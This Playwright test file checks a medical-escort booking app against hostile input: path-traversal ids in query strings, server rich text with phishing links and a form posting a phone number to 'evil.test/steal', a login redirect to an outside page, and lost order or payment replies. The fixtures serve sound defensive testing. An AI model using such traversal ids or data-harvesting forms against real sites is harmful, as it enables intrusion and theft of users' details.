import type { Page } from '@playwright/test'
import {
  backendRequests,
  channelRow,
  CLIENT_PHONE,
  dropReply,
  expect,
  logInAs,
  logInBySms,
  loginUrl,
  openApp,
  openCompleteBookingForm,
  seed,
  test,
  topPage,
} from './support'

// What a hostile link, page or network can do to the app, and what it finds: ids that would
// leave their path segment, rich text with links and forms, a page of the app's own origin in the
// web view, a login redirect to the web view, and a create call whose reply is lost.

async function appRequests(page: Page): Promise<string[]> {
  return (await backendRequests(page, 'GET', /^\/app\//)).map((r) => r.path)
}

/** A path the URL parser folded an id out of ends at a family's root: "/app/", "/app/hospital/". */
const FOLDED_PATH = /\/$/

test.describe('ids that are no ids', () => {
  for (const id of ['..', '%2e%2e', '.%2E', '.']) {
    test(`a hospital detail opened with id=${id} asks nothing outside its family`, async ({ page }) => {
      await openApp(page, `/pages/escort/hospital-detail?id=${id}`)
      const detail = topPage(page)
      await expect(detail.locator('.hospital-detail__tip')).toHaveText('医院不存在或已下架')
      // the section's own lists load; no hospital is asked for, and nothing below /app/ is folded
      await expect.poll(async () => (await appRequests(page)).some((path) => path === '/app/service/list')).toBe(true)
      const paths = await appRequests(page)
      expect(paths.filter((path) => path.startsWith('/app/hospital'))).toEqual([])
      expect(paths.filter((path) => FOLDED_PATH.test(path))).toEqual([])
      expect(paths.every((path) => /^\/app\/(dict|channel|service)\/[^/]+$/.test(path))).toBe(true)
    })
  }

  test('the service introduction, the channel pages and the booking form ask nothing for ".." either', async ({ page }) => {
    const pages = [
      ['/pages/escort/detail?id=..', 'pages/escort/detail', '缺少服务信息'],
      ['/pages/channel/detail?id=%2e%2e', 'pages/channel/detail', '缺少模块 id'],
      ['/pages/service-intro/training?id=.%2E', 'pages/service-intro/training', '详细咨询'],
      [
        `/pages/escort/booking?service=${encodeURIComponent(JSON.stringify({ id: '..', title: '全程陪诊', isSpec: 1 }))}`,
        'pages/escort/booking',
        '全程陪诊',
      ],
    ] as const
    await openApp(page)
    for (const [hash, route, shown] of pages) {
      await page.goto(`/#${hash}`)
      await expect(topPage(page)).toHaveAttribute('data-route', route)
      await expect(topPage(page)).toContainText(shown)
    }
    const paths = await appRequests(page)
    expect(paths.filter((path) => FOLDED_PATH.test(path))).toEqual([])
    expect(paths.filter((path) => /^\/app\/(service\/(\d|spec|sku\/service)|channel\/(?!list))/.test(path))).toEqual([])
  })
})

test.describe('rich text from the server', () => {
  const CONTENT =
    '<p>会员福利</p>' +
    '<p><a href="https://evil.test/steal">领取优惠</a></p>' +
    '<p><a href="//evil.test/steal" target="_blank">查看详情</a></p>' +
    '<p><a href="/#/pages/user/profile">个人中心</a></p>' +
    '<form action="https://evil.test/steal" method="post"><input name="phone" placeholder="请输入手机号"><button formaction="https://evil.test/b">立即领取</button></form>' +
    '<p>活动说明</p>'

  async function openContent(page: Page): Promise<void> {
    const [id] = await seed(page, 'channels', [channelRow({ title: '会员活动', route: 'service-intro/training', content: CONTENT })])
    await openApp(page, `/pages/service-intro/training?channelId=${id}`)
    await expect(topPage(page).locator('.channel-content__rich')).toContainText('活动说明')
  }

  test('a link keeps its text, and a tap on it leaves the app where it was', async ({ page, context }) => {
    await openContent(page)
    const content = topPage(page).locator('.channel-content__rich')
    const before = page.url()
    for (const text of ['领取优惠', '查看详情', '个人中心']) {
      await content.getByText(text, { exact: true }).click()
      await expect(page).toHaveURL(before)
      await expect(topPage(page)).toHaveAttribute('data-route', 'pages/service-intro/training')
    }
    expect(context.pages()).toHaveLength(1)
    expect(await content.getByRole('link').count()).toBe(0)
    expect(await content.innerHTML()).not.toMatch(/href|target|evil\.test/)
  })

  test('a form is not there', async ({ page }) => {
    await openContent(page)
    const content = topPage(page).locator('.channel-content__rich')
    await expect(content.locator('form, input, button, select, textarea')).toHaveCount(0)
    await expect(content.getByRole('textbox')).toHaveCount(0)
    await expect(content.getByRole('button')).toHaveCount(0)
    await expect(content).not.toContainText('立即领取')
    await expect(content).toContainText('会员福利')
  })
})

test('the web view opens no page of the app own origin, and a login never ends on it', async ({ page, baseURL }) => {
  await openApp(page, `/pages/common/webview?url=${encodeURIComponent(`${baseURL}/static/LOGO.png`)}`)
  await expect(topPage(page)).toContainText('暂无加载地址')
  await expect(topPage(page).locator('iframe')).toHaveCount(0)

  await page.goto(`/#${loginUrl(`/pages/common/webview?url=${encodeURIComponent('https://evil.test/login.html')}`)}`)
  await logInBySms(page, CLIENT_PHONE)
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/index/index')
  await expect(page.locator('iframe')).toHaveCount(0)
})

test.describe('a lost reply', () => {
  test.use({ geolocation: { latitude: 31.2304, longitude: 121.4737 }, permissions: ['geolocation'] })

  async function ordersOf(page: Page, token: string): Promise<number[]> {
    const reply = await page.request.get('/app/order/list', { params: { pageNum: 1, pageSize: 100 }, headers: { Authorization: `Bearer ${token}` } })
    return ((await reply.json()) as { rows: Array<{ id: number }> }).rows.map((row) => row.id)
  }

  test('one tap on 下单 whose first reply is lost after the order was made leaves one order, and the app shows it', async ({ page }) => {
    const token = await logInAs(page)
    const before = await ordersOf(page, token)
    await openCompleteBookingForm(page)
    await dropReply(page, { method: 'POST', path: '/app/order', times: 1 })

    await topPage(page).getByRole('button', { name: '下单', exact: true }).click()
    await expect(page.locator('.platform-toast')).toHaveText('下单成功')
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/order/detail')

    const after = await ordersOf(page, token)
    const made = after.filter((id) => !before.includes(id))
    expect(made).toHaveLength(1)
    expect(decodeURIComponent(new URL(page.url()).hash)).toBe(`#/pages/order/detail?id=${made[0]}`)
    // the lost send and the one after it were the same intent
    const sent = await backendRequests(page, 'POST', '/app/order')
    expect(sent.length).toBeGreaterThanOrEqual(2)
    expect(new Set(sent.map((r) => r.idempotencyKey)).size).toBe(1)
    expect(sent[0]?.idempotencyKey).toMatch(/^[0-9a-f-]{32,36}$/)
  })

  test('a lost reply of the payment parameters still pays the one order once', async ({ page }) => {
    const token = await logInAs(page)
    const before = await ordersOf(page, token)
    await openCompleteBookingForm(page)
    await dropReply(page, { method: 'POST', path: '/app/pay', times: 1 })
    await page.evaluate(() => window.__app?.scriptPayment('success'))

    await topPage(page).getByRole('button', { name: '下单并支付' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/escort/order-success')
    await expect(topPage(page).locator('.order-success__title')).toHaveText('支付成功')

    expect((await ordersOf(page, token)).filter((id) => !before.includes(id))).toHaveLength(1)
    const pays = await backendRequests(page, 'POST', '/app/pay')
    expect(pays.length).toBeGreaterThanOrEqual(2)
    expect(new Set(pays.map((r) => r.idempotencyKey)).size).toBe(1)
    expect(await page.evaluate(() => window.__app?.payments.length)).toBe(1)
    // the order and the payment are different intents
    const [order] = await backendRequests(page, 'POST', '/app/order')
    expect(order?.idempotencyKey).not.toBe(pays[0]?.idempotencyKey)
  })
})
